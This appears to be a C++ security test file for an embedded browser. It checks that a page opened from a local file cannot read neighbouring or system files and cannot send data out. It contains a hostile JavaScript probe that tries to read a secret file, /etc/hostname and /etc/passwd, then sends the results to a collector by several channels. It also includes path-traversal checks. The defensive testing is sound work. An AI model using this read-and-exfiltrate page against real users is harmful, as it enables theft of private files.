// What a page from a local file may reach in the embedded browser: a hostile page beside a
// private file tries every way a page has to read that file and the system's files, and sends
// whatever it got to a server of the test's own. It may read nothing but itself, and nothing of
// those files leaves the program. The program's own generated pages get what they need: the
// script page its item, the cache pages their pictures from the web.
#include "engines/browser_engine.h"
#include "main/playback/engines.h"
#include "tests/engines/engines/request_log.h"
#include "tests/engines/engines/wait.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QUrl>

#include <gtest/gtest.h>

#include <memory>

using namespace quillon;
using namespace quillon::engines;
using quillon::test::RequestLog;
using quillon::test::waitForSignals;
using quillon::test::waitUntil;

namespace {

const QByteArray kSecret = "quillon-private-6f3a91";

void write(const QString& path, const QByteArray& bytes) {
    QFile f(path);
    ASSERT_TRUE(f.open(QIODevice::WriteOnly)) << path.toStdString();
    f.write(bytes);
}

QByteArray readFile(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll().trimmed() : QByteArray();
}

// The probe's page: every read it tries is reported in the title ("done {...}"), each value
// either what it read or "refused"; then all of it is sent to `collector` by every means a
// page has, and at last the page tries to go there itself.
QByteArray hostilePage(const QString& collector) {
    QByteArray page = R"HTML(<html><head><meta charset="utf-8"><title>waiting</title></head>
<body><iframe id="f" src="secret.txt"></iframe><script>
var report = {};
function viaXhr(url) {
  return new Promise(function (resolve) {
    try {
      var x = new XMLHttpRequest();
      x.open("GET", url);
      x.onload = function () { resolve(x.responseText); };
      x.onerror = function () { resolve("refused"); };
      x.send();
    } catch (e) { resolve("refused"); }
  });
}
function viaFetch(url) {
  try {
    return fetch(url).then(function (r) { return r.text(); }, function () { return "refused"; });
  } catch (e) { return Promise.resolve("refused"); }
}
function viaFrame() {
  return new Promise(function (resolve) {
    setTimeout(function () {
      try { resolve(document.getElementById("f").contentDocument.body.textContent); }
      catch (e) { resolve("refused"); }
    }, 300);
  });
}
var tries = {
  xhrSibling: viaXhr("secret.txt"), fetchSibling: viaFetch("secret.txt"),
  xhrHostname: viaXhr("file:///etc/hostname"), fetchHostname: viaFetch("file:///etc/hostname"),
  xhrPasswd: viaXhr("/etc/passwd"), fetchPasswd: viaFetch("file:///etc/passwd"),
  frameSibling: viaFrame()
};
var names = Object.keys(tries);
Promise.all(names.map(function (n) { return tries[n]; })).then(function (values) {
  names.forEach(function (n, i) { report[n] = (values[i] || "").slice(0, 200); });
  var body = JSON.stringify(report);
  var to = "COLLECTOR";
  try { fetch(to + "/fetch", { method: "POST", body: body, mode: "no-cors" }).catch(function () {}); } catch (e) {}
  try { var x = new XMLHttpRequest(); x.open("POST", to + "/xhr"); x.send(body); } catch (e) {}
  try { navigator.sendBeacon(to + "/beacon", body); } catch (e) {}
  try { new Image().src = to + "/image?" + encodeURIComponent(body); } catch (e) {}
  document.title = "done " + body;
  // Last, the page tries to take it away itself (after the test has read the title: a refused
  // navigation replaces the page).
  setTimeout(function () { location.href = to + "/leave?" + encodeURIComponent(body); }, 1000);
});
</script></body></html>
)HTML";
    page.replace("COLLECTOR", collector.toUtf8());
    return page;
}

TEST(LocalPageRights, AHostilePageReadsNoOtherFileAndSendsNothingOfThem) {
    RequestLog log;
    ASSERT_TRUE(log.listening());
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    write(dir.filePath(QStringLiteral("secret.txt")), kSecret + "\n");
    const QString page = dir.filePath(QStringLiteral("probe.htm"));
    write(page, hostilePage(log.base()));
    const QByteArray hostname = readFile(QStringLiteral("/etc/hostname"));

    std::unique_ptr<BrowserEngine> b(makeBrowser(nullptr));
    b->resize(500, 400);
    b->show();
    QSignalSpy done(b.get(), &BrowserEngine::documentComplete);
    b->navigate(page);
    ASSERT_TRUE(waitForSignals(done, 1, 30000)) << "the page was never displayed";
    ASSERT_TRUE(waitUntil([&] { return b->title().startsWith(QLatin1String("done ")); }, 20000))
        << "the page's script did not finish: " << b->title().toStdString();
    const QString report = b->title();
    // Time for whatever the page sent to arrive, its leaving included.
    QTest::qWait(3000);

    const QByteArray sent = log.all();
    EXPECT_FALSE(report.contains(QString::fromLatin1(kSecret))) << report.toStdString();
    EXPECT_FALSE(report.contains(QLatin1String("root:"))) << report.toStdString();
    EXPECT_FALSE(sent.contains(kSecret)) << sent.constData();
    EXPECT_FALSE(sent.contains("root")) << sent.constData();
    if (hostname.size() >= 3) {
        EXPECT_FALSE(report.contains(QString::fromUtf8(hostname))) << report.toStdString();
        EXPECT_FALSE(sent.contains(hostname)) << sent.constData();
    }
    // Every read was refused.
    for (const char* name : {"xhrSibling", "fetchSibling", "xhrHostname", "fetchHostname",
                             "xhrPasswd", "fetchPasswd", "frameSibling"})
        EXPECT_TRUE(report.contains(QStringLiteral("\"%1\":\"refused\"").arg(QLatin1String(name))))
            << name << ": " << report.toStdString();
    // A local page is off the network altogether: not even the report of its failures goes out,
    // nor the page itself to the server.
    EXPECT_EQ(log.count(), 0) << sent.constData();
}

// The script page loads its item from wherever it lies and the cache page its picture from the
// web; neither reads anything else.
TEST(LocalPageRights, TheProgramsOwnPagesGetTheirItemAndPicturesAndNoMore) {
    RequestLog log;
    ASSERT_TRUE(log.listening());
    QTemporaryDir app, media;
    ASSERT_TRUE(app.isValid() && media.isValid());
    const QString item = media.filePath(QStringLiteral("my item.png"));
    QImage picture(7, 5, QImage::Format_RGB32);
    picture.fill(Qt::red);
    ASSERT_TRUE(picture.save(item));
    write(media.filePath(QStringLiteral("secret.txt")), kSecret + "\n");
    // A picture beside the item, not registered: the page cannot even show it.
    ASSERT_TRUE(picture.save(media.filePath(QStringLiteral("other.png"))));

    const QString script = app.filePath(QStringLiteral("tmp.htm"));
    write(script, QByteArray(R"HTML(<html><head><meta charset="utf-8"><title>waiting</title></head>
<body><img id="i" src="ITEM"><img id="o" src="OTHER"><script>
function read(url) {
  return fetch(url).then(function (r) { return r.ok ? r.text() : "refused"; },
                         function () { return "refused"; });
}
window.onload = function () {
  Promise.all([read("SECRET"), read("file:///etc/hostname")]).then(function (v) {
    var img = document.getElementById("i"), other = document.getElementById("o");
    document.title = "done " + img.naturalWidth + "x" + img.naturalHeight + " " +
                     other.naturalWidth + " " + v[0] + " " + v[1];
  });
};
</script></body></html>)HTML")
                      .replace("ITEM", item.toUtf8())
                      .replace("OTHER", media.filePath(QStringLiteral("other.png")).toUtf8())
                      .replace("SECRET", media.filePath(QStringLiteral("secret.txt")).toUtf8()));
    registerOwnPage(script, {item});
    const QString cache = app.filePath(QStringLiteral("WebCashTemp(1).htm"));
    write(cache, ("<HEAD><TITLE>サムネール</TITLE></HEAD>\r\n<A HREF=\"x\"><IMG SRC=\"" +
                  log.base() + "/pic.png\" WIDTH=200></A>\r\n")
                     .toUtf8());
    registerOwnPage(cache);

    std::unique_ptr<BrowserEngine> b(makeBrowser(nullptr));
    b->resize(500, 400);
    b->show();
    QSignalSpy done(b.get(), &BrowserEngine::documentComplete);
    b->navigate(script);
    ASSERT_TRUE(waitForSignals(done, 1, 30000)) << "the page was never displayed";
    ASSERT_TRUE(waitUntil([&] { return b->title().startsWith(QLatin1String("done ")); }, 20000))
        << b->title().toStdString();
    EXPECT_EQ(b->title(), QStringLiteral("done 7x5 0 refused refused"));
    EXPECT_EQ(QUrl(b->locationUrl()).toLocalFile(), script);

    b->navigate(cache);
    ASSERT_TRUE(waitForSignals(done, 2, 30000));
    EXPECT_TRUE(waitUntil([&] { return log.all().contains("GET /pic.png "); }, 10000))
        << log.all().constData();
    EXPECT_EQ(QUrl(b->locationUrl()).toLocalFile(), cache);

    // Registered again, the script page keeps only its new item.
    registerOwnPage(script, {});
    EXPECT_TRUE(ownPageFileFor(ownPageUrl(script)) == script);
    QUrl old = ownPageUrl(script);
    old.setPath(item);
    EXPECT_TRUE(ownPageFileFor(old).isEmpty());
    // Paths that are not what they seem name nothing.
    for (const QString& path : {media.filePath(QStringLiteral("../") +
                                               QFileInfo(app.path()).fileName() + "/tmp.htm"),
                                QStringLiteral("tmp.htm"), QStringLiteral("/etc/passwd")}) {
        QUrl u = ownPageUrl(script);
        u.setPath(path);
        EXPECT_TRUE(ownPageFileFor(u).isEmpty()) << path.toStdString();
    }
    EXPECT_FALSE(ownPageUrl(media.filePath(QStringLiteral("secret.txt"))).isValid());
}

} // namespace
